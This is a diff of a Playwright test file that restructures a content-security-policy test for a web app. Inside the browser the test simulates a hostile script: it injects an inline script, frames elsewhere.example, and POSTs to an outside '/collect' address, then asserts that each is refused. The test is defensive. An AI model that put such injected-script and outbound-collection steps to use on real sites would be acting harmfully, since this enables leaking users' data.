@@ -12,7 +12,7 @@ import {
   sideMenu,
   storeSignInRecord,
 } from './app_pages';
-import { expect, test } from './fixtures';
+import { expect, expectPolicyRefusals, test } from './fixtures';
 
 const LOGIN_SERVICE = '/dept/zorvanev2/serviceapi/QAVLoginAPI.php';
 const DRIVING_LICENCE_LOOKUP = '/dept/zorvanev2/serviceapi/spdocidl.php';
@@ -57,39 +57,36 @@ test.describe("the app's content security policy", () => {
     expect(cspLines(consoleLines)).toEqual([]);
   });
 
-  test.describe('against a hostile page script', () => {
-    test.use({ policyViolationsExpected: true });
-
-    test('refuses an injected inline script, and connections and frames to addresses outside the settings', async ({
-      page,
-    }) => {
-      await openHome(page);
-      const violations = await watchViolations(page);
-      const outcome = await page.evaluate(async () => {
-        const script = document.createElement('script');
-        script.textContent = 'window.__injected = true;';
-        document.head.append(script);
-        const frame = document.createElement('iframe');
-        frame.src = 'https://elsewhere.example/';
-        document.body.append(frame);
-        const fetched = await fetch('https://elsewhere.example/collect', { method: 'POST', body: 'x' }).then(
-          () => 'sent',
-          () => 'refused',
-        );
-        frame.remove();
-        return { injected: (window as unknown as { __injected?: boolean }).__injected ?? false, fetched };
-      });
-      expect(outcome).toEqual({ injected: false, fetched: 'refused' });
-      await expect
-        .poll(violations)
-        .toEqual(
-          expect.arrayContaining([
-            'script-src-elem inline',
-            'frame-src https://elsewhere.example',
-            'connect-src https://elsewhere.example/collect',
-          ]),
-        );
+  test('refuses an injected inline script, and connections and frames to addresses outside the settings', async ({
+    page,
+  }) => {
+    expectPolicyRefusals();
+    await openHome(page);
+    const violations = await watchViolations(page);
+    const outcome = await page.evaluate(async () => {
+      const script = document.createElement('script');
+      script.textContent = 'window.__injected = true;';
+      document.head.append(script);
+      const frame = document.createElement('iframe');
+      frame.src = 'https://elsewhere.example/';
+      document.body.append(frame);
+      const fetched = await fetch('https://elsewhere.example/collect', { method: 'POST', body: 'x' }).then(
+        () => 'sent',
+        () => 'refused',
+      );
+      frame.remove();
+      return { injected: (window as unknown as { __injected?: boolean }).__injected ?? false, fetched };
     });
+    expect(outcome).toEqual({ injected: false, fetched: 'refused' });
+    await expect
+      .poll(violations)
+      .toEqual(
+        expect.arrayContaining([
+          'script-src-elem inline',
+          'frame-src https://elsewhere.example',
+          'connect-src https://elsewhere.example/collect',
+        ]),
+      );
   });
 });
 
